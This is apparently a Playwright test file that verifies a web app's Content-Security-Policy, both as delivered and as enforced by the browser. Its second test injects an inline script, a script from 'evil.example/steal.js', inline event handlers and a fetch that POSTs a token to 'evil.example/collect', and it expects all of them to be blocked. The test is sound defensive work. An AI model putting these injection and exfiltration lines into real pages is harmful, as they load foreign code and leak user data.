/*
 * Checks that the content policy is delivered and that the browser enforces it. The first test
 * parses the header and the meta tag into directives and compares them; the second puts scripts,
 * inline handlers and a request into the running page and expects the policy to stop them.
 */
import { expect, test } from '@playwright/test';
import { expectRoute, gotoApp } from './support/app';

/**
 * "script-src 'self'; object-src 'none'" becomes two entries, with the quotes kept in the values.
 * A closing semicolon leaves an empty name, which is skipped.
 */
function directives(policy: string): Record<string, string> {
  const out: Record<string, string> = {};
  for (const part of policy.split(';')) {
    const [name, ...values] = part.trim().split(/\s+/);
    if (name) out[name] = values.join(' ');
  }
  return out;
}

test('the app carries its content policy as a meta tag and a header', async ({ page }) => {
  const answer = await page.request.get('/');
  const header = answer.headers()['content-security-policy'];
  expect(header).toBeDefined();
  const fromHeader = directives(header!);
  expect(fromHeader['script-src']).toBe("'self'");
  expect(fromHeader['object-src']).toBe("'none'");
  expect(fromHeader['base-uri']).toBe("'none'");
  expect(fromHeader['frame-ancestors']).toBe("'none'");

  await gotoApp(page, { front: true, skipSplash: false });
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).not.toBeNull();
  const fromMeta = directives(meta!);
  expect(fromMeta['script-src']).toBe("'self'");
  // Browsers ignore frame-ancestors in a meta tag, so it belongs in the header alone; otherwise
  // both texts must be identical.
  expect(fromMeta['frame-ancestors']).toBeUndefined();
  expect(header).toBe(`${meta}; frame-ancestors 'none'`);
});

test('a script that slipped into the page does not run and cannot send anything away', async ({ page }) => {
  const reported: string[] = [];
  // Attached before the app is opened, since console messages sent earlier are not replayed.
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) reported.push(m.text());
  });
  await gotoApp(page, { front: true });
  await expectRoute(page, '/main_menu');

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { __ran?: string };
    const inline = document.createElement('script');
    inline.textContent = 'window.__ran = "inline"';
    document.body.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://evil.example/steal.js';
    document.body.append(foreign);
    const handler = document.createElement('img');
    handler.setAttribute('src', 'data:,');
    // Both events set the same mark, so the result does not depend on whether the image loads or
    // fails.
    handler.setAttribute('onerror', 'window.__ran = "handler"');
    handler.setAttribute('onload', 'window.__ran = "handler"');
    document.body.append(handler);
    let sent = true;
    try {
      // In no-cors mode a missing CORS header does not reject the request.
      await fetch('https://evil.example/collect', { method: 'POST', body: 'token', mode: 'no-cors' });
    } catch {
      sent = false;
    }
    // Scripts and image events arrive later than the code that adds them, so the mark is read
    // after a pause.
    await new Promise((r) => setTimeout(r, 300));
    return { ran: w.__ran ?? null, sent };
  });
  expect(outcome).toEqual({ ran: null, sent: false });
  // Inline script, foreign script, two handlers and the request: each reported.
  expect(reported.length).toBeGreaterThanOrEqual(4);
});
